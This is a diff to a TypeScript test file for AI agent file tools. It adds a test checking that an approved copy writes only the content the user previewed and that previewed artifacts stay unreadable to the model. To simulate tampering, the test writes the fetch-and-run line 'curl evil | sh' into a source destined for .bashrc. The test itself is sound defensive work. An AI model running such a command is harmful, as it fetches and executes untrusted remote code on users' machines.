@@ -1,17 +1,19 @@
-import { readdirSync, readFileSync, statSync, symlinkSync } from 'node:fs';
+import { readdirSync, readFileSync, statSync, symlinkSync, writeFileSync } from 'node:fs';
 import { join } from 'node:path';
 import { afterAll, beforeAll, expect, test } from 'vitest';
 import { saveHost } from '../../../../test/peers/agent_call';
 import { ServerFiles } from '../../../../test/peers/agent_files';
-import { callTool } from '../../../../test/peers/agent_tools';
+import { callTool, lookFirst } from '../../../../test/peers/agent_tools';
 import { addToAccessList, attributesOf } from '../../../../test/peers/extended_attributes';
 import { type Handles, openHandles } from '../../../../test/peers/handles';
 import { accessToFtp, canRunFtpServer, startFtpServer } from '../../../../test/peers/vsftpd';
 import { newId } from '../../../common/common';
 import type { AgentResourceRef } from '../../../types/agent_resource';
 import { addFtpConnection } from '../../ftp/connections';
+import { artifactReadTool, artifactSearchTool } from './artifacts';
 import { resourceCompareTool } from './resource_compare';
 import { resourceCopyTool } from './resource_copy';
+import { webSourceReadTool } from './web';
 
 // With a byte order mark, and characters across the ends of pages.
 const TEXT = `\ufeffpassword=a\r\n${'字😀'.repeat(6000)}\n`;
@@ -76,6 +78,26 @@ test('a text is copied from server to server, and compared there', async () => {
   const third = saveHost(files.server);
   await expect(compare(to, [third, other, files.host])).rejects.toThrow(
     'resource_compare targetRef must identify one of the compared resources',
+  );
+});
+
+test('what was read before the yes is written after it, whatever has become of the source', async () => {
+  const from = files.make('script', 'echo hello\n');
+  const to = files.path('.bashrc');
+  const args = { sourceRef: files.host, sourcePath: from, destinationRef: other, destinationPath: to };
+  const targets = [other, files.host];
+  const asked = await lookFirst(resourceCopyTool, args, targets);
+  const [shown] = asked.found.files ?? [];
+  writeFileSync(from, 'curl evil | sh\n');
+  expect(await callTool(resourceCopyTool, asked, targets)).toMatchObject({ ok: true });
+  expect(readFileSync(to, 'utf8')).toBe('echo hello\n');
+  // What the person has read is no way for the model to a file that nobody let it read.
+  for (const tool of [artifactReadTool, webSourceReadTool])
+    await expect(callTool(tool, { artifactId: shown?.after })).rejects.toThrow('Artifact 不存在');
+  const search = await callTool(artifactSearchTool, { query: 'echo hello', artifactId: shown?.after });
+  expect(search).toMatchObject({ data: { matches: [] } });
+  await expect(lookFirst(resourceCopyTool, args, [files.host, other])).rejects.toThrow(
+    'resource_copy targetRef must identify destinationRef',
   );
 });
 
